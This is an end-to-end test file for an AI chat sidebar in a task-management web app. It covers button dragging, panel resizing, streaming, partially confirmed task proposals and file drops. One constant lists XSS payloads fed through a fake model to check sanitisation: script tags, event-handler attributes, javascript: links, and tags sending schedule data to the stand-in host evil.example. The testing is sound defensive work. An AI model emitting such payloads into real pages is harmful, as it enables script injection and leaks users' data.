// The assistant chat sidebar in the browser, through our server and a fake model: the floating
// button opens on a tap and not after a drag, the dock's resize limits, Enter and Shift+Enter, a
// streamed reply with reasoning, a reply full of XSS payloads where nothing runs and nothing is
// fetched, a proposal confirmed in part, and a rename that keeps a task's exceptions and growth.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { fakeModelServer, type Script } from '../server/testing/fakeModel.ts'
import { registerAndSignIn, screenshot, setupE2E } from './fixtures'

let fake: Awaited<ReturnType<typeof fakeModelServer>>
const serverEnv: Record<string, string> = {}
// Registered before setupE2E's own hook, so the server starts with the fake model's address.
beforeAll(async () => {
  fake = await fakeModelServer()
  Object.assign(serverEnv, { AI_BASE_URL: fake.baseUrl, AI_MODEL: 'fake', AI_API_KEY: 'sk-test' })
})
afterAll(() => fake?.close())

const env = setupE2E(serverEnv)

const F = '```json'
const E = '```'
const today = new Intl.DateTimeFormat('en-CA', { timeZone: 'Asia/Shanghai' }).format(new Date())

const stream = (deltas: Record<string, string>[], delayMs = 0): Script => ({ kind: 'stream', deltas, delayMs })
const say = (text: string) => stream([{ content: text }])

type SentMessage = { role: string; content: unknown }
const lastRequest = () => (fake.state.requests.at(-1) as { messages: SentMessage[] }).messages
const textOf = (m: SentMessage) =>
  typeof m.content === 'string' ? m.content : (m.content as { text?: string }[]).map((p) => p.text ?? '').join('\n')

const floatButton = (page: Page) => page.getByRole('button', { name: '打开 AI 助手' })
const panel = (page: Page) => page.locator('.ai-panel')
// Before the first opening the chat's code is not loaded, so there is no panel at all yet.
const openPanel = (page: Page) => page.locator('.ai-panel.open')
/** Whether the chat's own code has been fetched (it loads on first use, not with the home screen). */
const chatLoaded = (page: Page) =>
  page.evaluate(() => performance.getEntriesByType('resource').some((e) => /\/AIChatSidebar-[^/]*\.js$/.test(e.name)))
const input = (page: Page) => page.getByRole('textbox', { name: '输入你的需求' })

async function buttonBox(page: Page) {
  const box = await floatButton(page).boundingBox()
  if (!box) throw new Error('没有悬浮按钮')
  return box
}

/** Waits until no turn is in progress. */
async function idle(page: Page) {
  await page.locator('.status-line').waitFor({ state: 'detached' })
  await expect.poll(() => page.locator('.send-btn').textContent()).toBe('发送')
}

async function sendText(page: Page, text: string) {
  await input(page).fill(text)
  await input(page).press('Enter')
  await idle(page)
}

async function storedTasks(page: Page) {
  return page.evaluate(() => JSON.parse(localStorage.getItem('timeManager_tasks') ?? '[]') as Record<string, unknown>[])
}

const growthConfig = {
  enabled: true,
  mode: 'increase',
  valueType: 'number',
  unit: '公里',
  initialValue: 3,
  initialGrowth: 0.5,
  currentP: 4,
  currentG: 0.5,
  history: [{ date: '2026-01-02', type: 'exercise', actualValue: 3.5, deltaValue: 0.5, newP: 4, newG: 0.5 }],
}
const exceptions = [{ index: 1, newDate: '2026-01-03', newStartTime: '08:00', newEndTime: '08:40' }]

/** Puts a recurring task with exceptions and growth on the server and loads it into the page. */
async function seedRecurringTask(page: Page) {
  const payload = {
    tags: [{ id: 1, name: '运动', color: '#4caf50' }],
    tasks: [
      { id: 'tk1run', name: '晨跑', tagId: 1, date: '2026-01-01', startTime: '07:00', endTime: '07:30', rrule: 'FREQ=DAILY;DTSTART=20260101', exceptions, growthConfig, order: 4 },
    ],
    pendingTasks: [],
    completedRecurringTasks: [],
    completedTaskHistory: [],
  }
  const code = await page.evaluate(async (body) => {
    const res = await fetch('/api/sync/full', { method: 'POST', credentials: 'include', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) })
    return (await res.json()).code
  }, payload)
  expect(code).toBe('OK')
  await page.reload()
  await expect.poll(async () => (await storedTasks(page)).map((t) => t.id)).toEqual(['tk1run'])
}

const XSS = [
  '# 安全测试',
  '<script>window.__pwned = "script"; alert(1)</script>',
  '<img src="x" onerror="window.__pwned = \'img\'; alert(2)">',
  '[点我](javascript:window.__pwned=\'link\';alert(3))',
  '<a href="javascript:alert(4)">另一个链接</a>',
  '<svg onload="window.__pwned = \'svg\'"><circle r="5"/></svg>',
  '![泄露](http://evil.example/leak.png?q=日程)',
  '<img src="http://evil.example/pixel.gif">',
  '<form action="http://evil.example/steal"><input name="q" value="x"><button>提交</button></form>',
  '<iframe src="http://evil.example/frame"></iframe>',
  '<style>body { display: none }</style>',
  '<div style="background:url(http://evil.example/bg.png)" onclick="alert(5)">有样式的块</div>',
  '<details open ontoggle="alert(6)"><summary>x</summary></details>',
  '[正常链接](https://example.org/docs)',
].join('\n\n')

describe('assistant chat sidebar', () => {
  it('at 1280×800: drag, tap, resize, Enter, streaming, XSS, proposals', async () => {
    const page = await env.newPage('desktop')
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const outside: string[] = []
    page.on('request', (r) => {
      if (!r.url().startsWith(env.server.url) && !r.url().startsWith('data:') && !r.url().startsWith('blob:')) outside.push(r.url())
    })
    await registerAndSignIn(page, env.server)
    await seedRecurringTask(page)

    // The button starts in the bottom-right corner of the free area, drawn before the chat is loaded.
    expect(await buttonBox(page)).toMatchObject({ x: 1200, y: 720, width: 60, height: 60 })
    expect(await chatLoaded(page)).toBe(false)

    // A drag moves it and snaps it to the nearest side, and does not open the chat.
    await page.mouse.move(1230, 750)
    await page.mouse.down()
    await page.mouse.move(900, 700, { steps: 8 })
    await page.mouse.up()
    // Its centre ended 100 px above the bottom, nearer than any other side: it drops to the bottom.
    await expect.poll(() => buttonBox(page).then((b) => [b.x, b.y])).toEqual([870, 720])
    expect(await openPanel(page).count()).toBe(0)

    // A short press that moves less than 5 px is a click.
    const box = await buttonBox(page)
    await page.mouse.move(box.x + 30, box.y + 30)
    await page.mouse.down()
    await page.mouse.move(box.x + 33, box.y + 32)
    await page.mouse.up()
    await expect(panel(page).getAttribute('class')).resolves.toContain('open')
    await expect(floatButton(page).isVisible()).resolves.toBe(false)
    expect(await chatLoaded(page)).toBe(true)

    // The dock takes room from the layout, and the grip keeps it between 300 px and 80 %.
    const padding = () => page.locator('.app-layout').evaluate((el) => getComputedStyle(el).paddingRight)
    await expect.poll(padding).toBe('350px')
    const width = () => page.evaluate(() => document.documentElement.style.getPropertyValue('--ai-sidebar-width'))
    const drag = async (fromX: number, toX: number) => {
      await page.mouse.move(fromX, 400)
      await page.mouse.down()
      await page.mouse.move(toX, 400, { steps: 5 })
      await page.mouse.up()
    }
    await page.waitForTimeout(350) // the slide-in
    await drag(1280 - 350 + 5, 10)
    expect(await width()).toBe('1024px')
    await drag(1280 - 1024 + 5, 1270)
    expect(await width()).toBe('300px')
    await drag(1280 - 300 + 5, 1280 - 400 + 5)
    expect(await width()).toBe('400px')
    await expect.poll(padding).toBe('400px')

    // Enter with nothing typed sends nothing; Shift+Enter is a line break; Enter sends.
    const before = fake.state.requests.length
    await input(page).press('Enter')
    fake.state.script = stream([{ reasoning_content: '先想想用户要什么' }, { content: '## 今日安排\n\n' }, { content: '早上有**晨跑**，' }, { content: '别忘了。' }], 80)
    await input(page).click()
    await page.keyboard.type('第一行')
    await page.keyboard.press('Shift+Enter')
    await page.keyboard.type('第二行')
    expect(await input(page).inputValue()).toBe('第一行\n第二行')
    expect(fake.state.requests.length).toBe(before)
    await page.keyboard.press('Enter')
    expect(await input(page).inputValue()).toBe('')
    await expect(page.locator('.send-btn').textContent()).resolves.toBe('...')
    await idle(page)
    expect(await page.locator('.user-bubble').last().innerText()).toBe('第一行\n第二行')
    const reply = page.locator('.message-row.assistant .markdown-body').last()
    expect(await reply.locator('h2').textContent()).toBe('今日安排')
    expect(await reply.locator('strong').textContent()).toBe('晨跑')
    expect(await reply.innerText()).not.toContain('先想想')

    // A reply full of payloads: nothing runs, nothing is fetched, no image, frame or form is drawn.
    fake.state.script = say(XSS)
    await sendText(page, '测试一下')
    const xss = page.locator('.message-row.assistant .markdown-body').last()
    await expect(xss.locator('h1').textContent()).resolves.toBe('安全测试')
    for (const tag of ['script', 'img', 'svg', 'form', 'iframe', 'style', 'input', 'details', 'div']) {
      expect(await xss.locator(tag).count(), tag).toBe(0)
    }
    expect(await xss.locator('[onerror], [onclick], [onload], [ontoggle], [style]').count()).toBe(0)
    const hrefs = await xss.locator('a').evaluateAll((as) => as.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]))
    // Script links lose their address and lead nowhere.
    expect(hrefs.filter(([href]) => href !== null)).toEqual([['https://example.org/docs', '_blank', 'noopener noreferrer nofollow']])
    await xss.getByText('点我').click()
    await xss.getByText('另一个链接').click()
    await page.waitForTimeout(200)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(outside).toEqual([])
    expect(page.url()).toBe(`${env.server.url}/`)

    // Two new tasks proposed, one unticked: one applied, the rejection note sent and answered.
    fake.state.script = say(
      `我建议添加两个任务：\n${F}\n{"tool":"saveTask","params":{"name":"写周报","date":"${today}","startTime":"16:00","endTime":"17:00"}}\n${E}\n${F}\n{"tool":"saveTask","params":{"name":"整理邮箱","date":"${today}"}}\n${E}`,
    )
    await sendText(page, '帮我安排今天下午')
    const card = page.locator('.proposal-card').last()
    expect(await card.locator('.card-header').textContent()).toBe('📝 建议的操作 (2)')
    expect(await card.locator('.item-title').allTextContents()).toEqual(['创建任务: 写周报', '创建任务: 整理邮箱'])
    expect(await card.locator('.item-detail').first().textContent()).toBe(`${today} 16:00-17:00 不重复`)
    await screenshot(page, 'chat-desktop-card')
    await card.locator('input[type="checkbox"]').nth(1).uncheck()
    fake.state.script = say('好的，整理邮箱换到明天可以吗？')
    await card.getByRole('button', { name: '确认执行' }).click()
    expect(await card.locator('.card-result').textContent()).toBe('已执行 1 个操作，已拒绝 1 个操作')
    await idle(page)
    const note = '用户执行了部分操作。以下操作被用户拒绝：创建/修改任务 "整理邮箱"。请询问用户拒绝原因或提供替代方案。'
    // The note is written for the assistant: it is not drawn as the user's own bubble.
    expect(await page.locator('.user-bubble').last().textContent()).toBe('帮我安排今天下午')
    expect(await page.getByText('用户执行了部分操作').count()).toBe(0)
    expect((await page.locator('.markdown-body').last().textContent())?.trim()).toBe('好的，整理邮箱换到明天可以吗？')
    // The server joins the hidden record and the note, two user turns in a row, into one.
    const sent = textOf(lastRequest().at(-1)!)
    expect(sent.endsWith(note)).toBe(true)
    // Written to storage after the store's quiet time.
    await expect.poll(async () => (await storedTasks(page)).some((t) => t.name === '写周报')).toBe(true)
    const tasks = await storedTasks(page)
    const added = tasks.find((t) => t.name === '写周报')
    expect(added).toMatchObject({ date: today, startTime: '16:00', endTime: '17:00' })
    expect(tasks.some((t) => t.name === '整理邮箱')).toBe(false)
    // The assistant is told what was applied, under the new id, so it does not propose it again.
    expect(sent).toContain(`创建任务 "写周报"（任务ID: ${added!.id}）`)
    // The list draws its rows as they come near; today's are past fifty of 晨跑's overdue ones.
    const row = page.locator('.task-name:visible', { hasText: /^写周报$/ })
    await expect
      .poll(async () => {
        await page.locator('.list-scroll').evaluate((el) => el.scrollTo(0, el.scrollHeight))
        return row.isVisible()
      })
      .toBe(true)

    // A rename keeps what the model never saw: exceptions, growth and order.
    fake.state.script = say(`好的，改名如下：\n${F}\n{"tool":"saveTask","params":{"id":"tk1run","name":"晨跑5公里"}}\n${E}`)
    await sendText(page, '把晨跑改名为晨跑5公里')
    const rename = page.locator('.proposal-card').last()
    expect(await rename.locator('.item-title').textContent()).toBe('修改任务: 晨跑5公里')
    expect(await rename.locator('.item-detail').textContent()).toBe('2026-01-01 07:00-07:30 每天')
    await rename.getByRole('button', { name: '确认执行' }).click()
    expect(await rename.locator('.card-result').textContent()).toBe('已执行 1 个操作，已拒绝 0 个操作')
    await expect
      .poll(async () => (await storedTasks(page)).find((t) => t.id === 'tk1run'))
      .toMatchObject({ name: '晨跑5公里', exceptions, growthConfig, order: 4, date: '2026-01-01', rrule: 'FREQ=DAILY;DTSTART=20260101' })
    // No rejection, so no note is sent now; the next turn carries the hidden record.
    const requests = fake.state.requests.length
    await page.waitForTimeout(200)
    expect(fake.state.requests.length).toBe(requests)
    fake.state.script = say('不客气！')
    await sendText(page, '谢谢')
    expect(lastRequest().map(textOf).join('\n')).toContain('修改任务 "晨跑5公里"（任务ID: tk1run）')
    expect(await page.locator('.user-bubble').allTextContents()).not.toContain(expect.stringContaining('[操作执行结果]'))

    await screenshot(page, 'chat-desktop-open')

    // Keyboard: Escape closes and returns to the button, Enter on it opens, the text box has focus.
    await input(page).focus()
    await page.keyboard.press('Escape')
    await expect.poll(() => page.evaluate(() => document.activeElement?.getAttribute('aria-label'))).toBe('打开 AI 助手')
    expect(await panel(page).getAttribute('class')).not.toContain('open')
    await page.keyboard.press('Enter')
    await expect.poll(() => page.evaluate(() => document.activeElement?.getAttribute('aria-label'))).toBe('输入你的需求')
    expect(await panel(page).getAttribute('class')).toContain('open')
    // The sanitiser parses the reply in an inert copy of the page (DOMParser), where handlers never
    // run; Chrome still reports the page's policy against them. Anything else, such as a refused
    // image or frame address, would mean markup got through.
    const inertParse = /^(Executing inline event handler|Applying inline style) violates/
    expect(page.errorsSeen.filter((e) => !inertParse.test(e))).toEqual([])
  })

  it('at 390×844: a touch drag does not open, a tap opens the bottom sheet', async () => {
    const page = await env.newPage('phone')
    await registerAndSignIn(page, env.server)
    const start = await buttonBox(page)
    expect([start.x, start.y]).toEqual([390 - 80, 844 - 80 - 80])

    // A finger drag up and to the left: the button follows, snaps, and the chat stays closed.
    const cdp = await page.context().newCDPSession(page)
    const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', x: number, y: number) =>
      cdp.send('Input.dispatchTouchEvent', { type, touchPoints: type === 'touchEnd' ? [] : [{ x, y }] })
    await touch('touchStart', start.x + 30, start.y + 30)
    for (let i = 1; i <= 6; i++) await touch('touchMove', start.x + 30 - i * 30, start.y + 30 + i * 40)
    await touch('touchEnd', 0, 0)
    // Above the bottom bar and its margin, at the x where the finger left it.
    await expect.poll(() => buttonBox(page).then((b) => [b.x, b.y + b.height])).toEqual([130, 844 - 100])
    expect(await openPanel(page).count()).toBe(0)

    await floatButton(page).tap()
    await expect(panel(page).getAttribute('class')).resolves.toContain('open')
    await page.waitForTimeout(350)
    const sheet = await panel(page).boundingBox()
    expect(sheet).toMatchObject({ x: 0, width: 390, height: 422 })
    expect(sheet!.y + sheet!.height).toBe(844)

    // The grip on the sheet's top edge keeps the height between 30 % and 90 %.
    const height = () => page.evaluate(() => document.documentElement.style.getPropertyValue('--ai-sidebar-height'))
    await touch('touchStart', 195, 844 - 422 + 5)
    await touch('touchMove', 195, 200)
    await touch('touchMove', 195, 5)
    await touch('touchEnd', 0, 0)
    expect(await height()).toBe(`${844 * 0.9}px`)
    await touch('touchStart', 195, 844 - 844 * 0.9 + 5)
    await touch('touchMove', 195, 820)
    await touch('touchEnd', 0, 0)
    expect(await height()).toBe(`${844 * 0.3}px`)
    await touch('touchStart', 195, 844 - 844 * 0.3 + 5)
    await touch('touchMove', 195, 844 - 844 * 0.3 + 5 - 300)
    await touch('touchEnd', 0, 0)
    expect(await height()).toBe(`${844 * 0.3 + 300}px`)
    await screenshot(page, 'chat-phone-sheet')

    fake.state.script = say(`我建议：\n${F}\n{"tool":"saveTask","params":{"name":"读书","date":"${today}","startTime":"21:00","rrule":"FREQ=WEEKLY;INTERVAL=2;BYDAY=MO,WE;DTSTART=20260105"}}\n${E}\n${F}\n{"tool":"deleteTask","params":{"id":"meeting_1"}}\n${E}`)
    await sendText(page, '晚上读书')
    const card = page.locator('.proposal-card').last()
    expect(await card.locator('.item-detail').first().textContent()).toBe(`${today} 21:00 每 2 周 周一、周三`)
    expect(await card.locator('.item-invalid').textContent()).toBe('不可执行：任务不存在：meeting_1')
    await screenshot(page, 'chat-phone-card')
    expect(page.errorsSeen).toEqual([])
  })

  it('files dropped on the page open the chat; text drags do not; previews, with a link where a PDF cannot be shown', async () => {
    const page = await env.newPage('desktop')
    // As in an Android web view: no inline PDF viewer.
    await page.addInitScript(() => Object.defineProperty(Navigator.prototype, 'pdfViewerEnabled', { get: () => false }))
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    await registerAndSignIn(page, env.server)
    const drop = (files: { name: string; type: string; text: string }[], plain?: string) =>
      page.evaluate(
        ({ files, plain }) => {
          const data = new DataTransfer()
          for (const f of files) data.items.add(new File([f.text], f.name, { type: f.type }))
          if (plain) data.setData('text/plain', plain)
          const target = document.querySelector('.view-area') ?? document.body
          for (const type of ['dragenter', 'dragover', 'drop']) {
            target.dispatchEvent(new DragEvent(type, { dataTransfer: data, bubbles: true, cancelable: true }))
          }
        },
        { files, plain },
      )

    // A row dragged as text is no file drop.
    await drop([], 'task-id-123')
    await page.waitForTimeout(100)
    expect(await openPanel(page).count()).toBe(0)

    await drop([
      { name: '计划.txt', type: 'text/plain', text: '第一步\n第二步' },
      { name: 'setup.exe', type: 'application/octet-stream', text: 'MZ' },
      { name: 'a.pdf', type: 'application/pdf', text: '%PDF-1.4 tiny' },
    ])
    await expect(panel(page).getAttribute('class')).resolves.toContain('open')
    await expect.poll(() => page.locator('.tile-row.pending .tile-name').allTextContents()).toEqual(['计划.txt', 'a.pdf'])
    expect(dialogs).toEqual(['不支持的文件类型: .exe'])
    expect(await page.locator('.tile-row.pending .tile-icon').allTextContents()).toEqual(['📄', '📑'])

    // The text file's text, line breaks kept; a click outside the box closes it, inside does not.
    await page.getByRole('button', { name: '预览 计划.txt' }).click()
    const preview = page.getByRole('dialog', { name: '计划.txt' })
    expect(await preview.locator('.preview-text').innerText()).toBe('第一步\n第二步')
    await preview.locator('.preview-text').click()
    await expect(preview.isVisible()).resolves.toBe(true)
    await page.locator('.preview-overlay').click({ position: { x: 5, y: 5 } })
    await preview.waitFor({ state: 'detached' })

    // The PDF: no empty frame, the file with a link that opens it.
    await page.getByRole('button', { name: '预览 a.pdf' }).click()
    const pdf = page.getByRole('dialog', { name: 'a.pdf' })
    expect(await pdf.locator('iframe').count()).toBe(0)
    expect(await pdf.getByRole('link', { name: '打开文件' }).getAttribute('href')).toMatch(/^blob:/)
    await screenshot(page, 'chat-desktop-pdf-fallback')
    await pdf.getByRole('button', { name: '关闭预览' }).click()
    await pdf.waitFor({ state: 'detached' })

    // A tile's × removes the file without opening the preview.
    await page.getByRole('button', { name: '移除 计划.txt' }).click()
    expect(await page.locator('.tile-row.pending .tile-name').allTextContents()).toEqual(['a.pdf'])
    expect(await page.locator('.preview-overlay').count()).toBe(0)

    // Sent with the turn: the file's text is appended to the bubble and travels to the model.
    await drop([{ name: '清单.md', type: 'text/markdown', text: '- 牛奶' }])
    await expect.poll(() => page.locator('.tile-row.pending .tile-name').allTextContents()).toEqual(['a.pdf', '清单.md'])
    fake.state.script = say('收到两个文件。')
    await sendText(page, '看看附件')
    expect(await page.locator('.message-row.user .tile-name').allTextContents()).toEqual(['a.pdf', '清单.md'])
    expect(await page.locator('.user-bubble').last().innerText()).toContain('文件名: 清单.md')
    expect(await page.locator('.tile-row.pending').count()).toBe(0)
    expect(page.errorsSeen).toEqual([])
  })
})
